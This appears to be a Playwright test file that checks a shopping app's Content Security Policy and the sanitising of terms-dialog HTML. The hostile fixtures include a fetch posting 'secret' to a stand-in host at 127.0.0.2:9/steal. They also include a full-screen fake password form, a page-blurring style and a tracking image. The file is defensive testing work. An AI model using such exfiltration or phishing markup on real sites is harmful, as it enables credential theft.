/*
 * Checks in a browser how the app keeps foreign content confined. The first test opens the app
 * through the openApp fixture, listens for policy refusals while it walks the tabs, then
 * deliberately tries an inline script and a foreign request. The second needs window.showTerms, so
 * it loads a harness page built from the entry string and passes hostile markup through that
 * handle into the terms dialog.
 */
import { writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { expect, screenshotPath, test } from './fixtures.ts';
import { buildHarnessPage } from './harness_page.ts';
import { screenName } from './screen_names.ts';

// The real app with a handle that shows the terms dialog, as the sign-up sheet will.
const entry = `
import '/src/main.tsx';
import { DialogHelper } from '/src/custom_widgets/dialog_helper.tsx';
window.showTerms = (html) => DialogHelper.signUpTerms(html);
`;
const harnessFile = 'server-html-harness.html';
/**
 * Holds the promise rather than its result, so a further call in the same process awaits the same
 * build instead of starting another.
 */
let built: Promise<string> | null = null;

async function openWithTermsHandle(page: Page, appUrl: string): Promise<void> {
  built ??= buildHarnessPage('server-html-harness', entry);
  // The file has to be in the folder before the page is asked for by name under appUrl.
  writeFileSync(join('.test-output/e2e-app', harnessFile), await built);
  await page.goto(new URL(harnessFile, appUrl).toString());
  await expect(page.locator('nav.bottom-bar')).toBeVisible();
}

test('the built page allows scripts only from the app and connections only to the store', async ({ page, openApp, store }) => {
  const refused: string[] = [];
  // Listening starts before the app opens, or refusals during the first load would be missed.
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) refused.push(message.text());
  });
  await openApp();
  await expect(page.locator('nav.bottom-bar')).toBeVisible();
  for (const tab of ['Categories', 'Cart', 'Brands', 'Profile', 'Home']) {
    await page.locator('nav.bottom-bar').getByText(tab, { exact: true }).click();
  }
  await page.waitForLoadState('networkidle');
  expect(refused).toEqual([]);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // The closing semicolon matters: with a further source after 'self' this text would not be
  // found.
  expect(policy).toContain("script-src 'self';");
  expect(policy).toContain(`connect-src 'self' ${new URL(store.url).origin}`);

  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective));
    const script = document.createElement('script');
    script.textContent = 'window.inlineRan = true';
    document.body.append(script);
    // Both outcomes become strings, so a refusal does not reject the evaluate call. A plain
    // network failure would also give 'refused'; the connect-src violation is what ties it to the
    // policy.
    const foreign = await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'secret' }).then(
      () => 'sent',
      () => 'refused',
    );
    // Violation events arrive in a later task, so the list is read only after a short wait.
    await new Promise((resolve) => setTimeout(resolve, 100));
    return { inlineRan: (window as { inlineRan?: boolean }).inlineRan ?? false, foreign, violations };
  });
  expect(outcome).toEqual({ inlineRan: false, foreign: 'refused', violations: expect.arrayContaining(['script-src-elem', 'connect-src']) });
});

test('hostile terms stay inside their dialog, and their links open outside the app', async ({ page, appUrl, store }) => {
  await openWithTermsHandle(page, appUrl);
  // Each piece has its check below: the style would blur the body and hide the bar, the form would
  // add a second button, the table must survive, and sixty paragraphs force scrolling.
  const hostile =
    '<h2>Terms</h2><p>Read our <a href="page/privacy">privacy policy</a>.</p>' +
    '<style>body { filter: blur(6px) } .bottom-bar { display: none }</style>' +
    '<div style="position:fixed;inset:0;background:white;z-index:99999"><form action="http://127.0.0.2:9/"><input name="password" placeholder="Password"><button>Sign in</button></form></div>' +
    `<img src="http://127.0.0.2:9/track.png">` +
    '<table><tr><th>Fee</th><td>10 MRU</td></tr></table>' +
    '<p>More text.</p>'.repeat(60);
  await page.evaluate((html) => (window as unknown as { showTerms(html: string): void }).showTerms(html), hostile);
  const dialog = page.getByRole('dialog', screenName('terms'));
  await expect(dialog.getByRole('heading', { name: 'Terms' })).toBeVisible();
  // Only the dialog's own close button stands beside the store's text.
  await expect(dialog.locator('.terms-html').locator('form, input, button, img, style')).toHaveCount(0);
  await expect(dialog.getByRole('button')).toHaveCount(1);
  expect(await page.evaluate(() => getComputedStyle(document.body).filter)).toBe('none');
  await expect(page.locator('nav.bottom-bar')).toBeVisible();
  await expect(dialog.getByRole('cell', { name: '10 MRU' })).toBeVisible();
  await page.screenshot({ path: screenshotPath('terms_dialog_hostile_html') });

  // Long terms scroll inside the dialog.
  const scrolled = await dialog.evaluate((element) => {
    const surface = element as HTMLElement;
    // The browser clamps this to the furthest scroll position, so it stays 0 if nothing overflows.
    surface.scrollTop = 10_000;
    return surface.scrollTop > 0 && surface.getBoundingClientRect().height <= window.innerHeight;
  });
  expect(scrolled).toBe(true);

  await dialog.evaluate((element) => ((element as HTMLElement).scrollTop = 0));
  // The wait for the new page starts before the click, so a page that opens quickly is not missed.
  const [opened] = await Promise.all([page.context().waitForEvent('page'), dialog.getByRole('link', { name: 'privacy policy' }).click()]);
  // The relative link must resolve against the store's address, not that of the app's page.
  expect(opened.url()).toBe(new URL('page/privacy', store.url).href);
  expect(await opened.evaluate(() => window.opener)).toBeNull();
  expect(page.url()).toContain(harnessFile);
  await opened.close();
});
